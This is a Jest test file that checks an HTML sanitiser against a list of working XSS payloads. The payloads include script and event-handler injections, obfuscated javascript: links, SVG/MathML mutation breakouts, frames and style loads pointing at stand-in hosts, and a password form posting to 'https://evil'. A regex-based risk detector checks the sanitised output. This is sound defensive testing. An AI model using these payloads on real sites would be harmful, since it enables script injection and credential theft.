/**
 * @jest-environment jsdom
 */
import { sanitisedMarkup } from './htmlMarkup';
import { appendSanitised } from './htmlSanitizer';

// Hostile documents against both copies of the sanitiser's rules: the browser's node copy and
// the phone's markup (read back by a browser parser, as the web view reads it). Nothing that
// runs, loads, submits or escapes the view may come out of either, including the mutation
// tricks that turn harmless-looking markup into a script once it is parsed a second time.

const HOSTILE: [string, string][] = [
  ['a script', '<script>alert(1)</script>x'],
  ['an upper-case script with a source', '<SCRIPT SRC=//evil/x.js></SCRIPT>x'],
  ['a script split by a null', '<scr\0ipt>alert(1)</scr\0ipt>x'],
  ['an error handler on a picture', '<img src=x onerror=alert(1)>x'],
  ['a load handler on the body', '<body onload=alert(1)>x'],
  ['a toggle handler', '<details open ontoggle=alert(1)>x</details>'],
  ['a focus handler on a field', '<input autofocus onfocus=alert(1)>x'],
  ['a marquee handler', '<marquee onstart=alert(1)>x</marquee>'],
  ['a javascript: link', '<a href="javascript:alert(1)">x</a>'],
  ['a scheme split by a tab', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
  ['a scheme written as entities', '<a href="&#106;avascript:alert(1)">x</a>'],
  ['a scheme in mixed case after blanks', '<a href="  JaVaScRiPt:alert(1)">x</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['a data: page link', '<a href="data:text/html;base64,PHNjcmlwdD4=">x</a>'],
  ['a javascript: picture', '<img src="javascript:alert(1)">x'],
  ['a data: SVG picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">x'],
  ['a javascript: source set', '<img srcset="javascript:alert(1)">x'],
  [
    'a javascript: table background',
    '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>',
  ],
  ['an SVG load handler', '<svg onload=alert(1)></svg>x'],
  ['an SVG animation handler', '<svg><animate onbegin=alert(1) attributeName=x dur=1s></svg>x'],
  ['an SVG xlink link', '<svg><a xlink:href="javascript:alert(1)"><text>t</text></a></svg>x'],
  [
    'a frame inside SVG',
    '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>x',
  ],
  ['an SVG style breakout', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">x'],
  ['a MathML style breakout', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>x'],
  [
    'nested forms with MathML',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>x',
  ],
  ['a noscript title breakout', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">x'],
  ['a script in a template', '<template><script>alert(1)</script></template>x'],
  ['a picture in a comment', '<!--<img src=x onerror=alert(1)>-->x'],
  ['a picture in CDATA', '<![CDATA[><img src=x onerror=alert(1)>]]>x'],
  ['an unclosed tag', 'x<img src=x onerror=alert(1)//'],
  ['nested links', '<a href="https://ok.example"><a href="javascript:alert(1)">x</a></a>'],
  ['a style inside a select', '<select><style></select><img src=x onerror=alert(1)></style>x'],
  ['a picture after a text area', '<textarea></textarea><img src=x onerror=alert(1)>x'],
  ['a quote in a title', '<p title="a&quot; onmouseover=alert(1) b">x</p>'],
  ['a javascript: url() in a style', '<p style="background:url(javascript:alert(1))">x</p>'],
  ['a style expression', '<p style="width:expression(alert(1))">x</p>'],
  ['a style behaviour', '<p style="behavior:url(x.htc)">x</p>'],
  ['a style binding', '<p style="-moz-binding:url(x.xml#y)">x</p>'],
  ['an escaped url() in a style', '<p style="background:u\\72l(https://t.example/x)">x</p>'],
  ['an @import sheet', '<style>@import "https://t.example/x.css";</style>x'],
  ['a sheet loading a picture', '<style>p{background:url(https://t.example/x)}</style>x'],
  ['a sheet covering the page', '<style>:host{position:fixed;inset:0}</style>x'],
  ['a frame', '<iframe src="https://evil.example"></iframe>x'],
  ['a frame with its own document', '<iframe srcdoc="<script>alert(1)</script>"></iframe>x'],
  ['a frame set', '<frameset><frame src="javascript:alert(1)"></frameset>x'],
  ['an object', '<object data="javascript:alert(1)"></object>x'],
  ['an embed', '<embed src="data:image/svg+xml,e">x'],
  ['a portal', '<portal src="https://evil.example"></portal>x'],
  [
    'a form with a javascript: action',
    '<form action="javascript:alert(1)"><button>go</button></form>x',
  ],
  ['a button form action', '<button formaction="javascript:alert(1)">b</button>x'],
  ['a password form', '<form action="https://evil"><input name=p type=password></form>x'],
  ['an isindex', '<isindex action="javascript:alert(1)" type=image>x'],
  ['a base address', '<base href="javascript:/">x'],
  ['a refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">x'],
  ['an imported document', '<link rel=import href="https://evil.example/x">x'],
  [
    'a video poster and source handler',
    '<video poster="javascript:alert(1)"><source onerror=alert(1)></video>x',
  ],
  ['an audio handler', '<audio src=y onerror=alert(1)>x'],
  ['a new-tab link', '<a href="https://ok.example" target="_blank">x</a>'],
  ['named elements', '<img name="cookie" id="location"><form name="getElementById"></form>x'],
];

const RISKY_ELEMENTS = new Set(
  'script iframe frame frameset object embed portal form input button textarea select isindex base meta link svg math template noscript video audio source'.split(
    ' ',
  ),
);
const ADDRESS_ATTRIBUTES =
  /^(href|src|srcset|action|formaction|xlink:href|data|background|poster|srcdoc)$/;
const RISKY_SCHEME = /^(javascript|vbscript|data|file|intent):/i;
const RISKY_STYLE =
  /url\s*\(|@import|expression\s*\(|behavior|-moz-binding|\\|:host|position\s*:\s*fixed/i;

/** What in a sanitised tree could run, load, submit or escape the view; [] when nothing. */
function risks(root: ParentNode): string[] {
  const found: string[] = [];
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const name = element.localName.toLowerCase();
    if (RISKY_ELEMENTS.has(name)) found.push(`<${name}>`);
    if (name === 'style' && RISKY_STYLE.test(element.textContent ?? '')) found.push('style sheet');
    for (const { name: key, value } of Array.from(element.attributes)) {
      const bare = value.replace(/[\s\0-\x1f]/g, '');
      if (key.startsWith('on')) found.push(`${name} ${key}`);
      if (key === 'srcdoc' || key === 'target') found.push(`${name} ${key}`);
      if (ADDRESS_ATTRIBUTES.test(key) && RISKY_SCHEME.test(bare)) found.push(`${name} ${key}`);
      if (key === 'style' && RISKY_STYLE.test(value)) found.push(`${name} style`);
    }
  }
  return found;
}

function browserCopy(html: string): HTMLElement {
  const target = document.createElement('div');
  appendSanitised(html, document, target);
  return target;
}

function phoneCopy(html: string): DocumentFragment {
  // A template parses without running or loading anything, as a second parse would.
  const template = document.createElement('template');
  template.innerHTML = sanitisedMarkup(html);
  return template.content;
}

describe.each([
  ['the browser copy', browserCopy],
  ['the phone markup', phoneCopy],
])('%s of a hostile document', (_, sanitise) => {
  it.each(HOSTILE)('is harmless with %s', (_case, html) => {
    expect(risks(sanitise(html))).toEqual([]);
  });
});

describe('the risk check itself', () => {
  it.each([
    ['<script>a</script>', '<script>'],
    ['<p onclick="a">t</p>', 'p onclick'],
    ['<a href=" javascript:a">t</a>', 'a href'],
    ['<p style="background:url(x)">t</p>', 'p style'],
    ['<svg></svg>', '<svg>'],
  ])('finds the risk in %j', (html, risk) => {
    const template = document.createElement('template');
    template.innerHTML = html;
    expect(risks(template.content)).toContain(risk);
  });
});
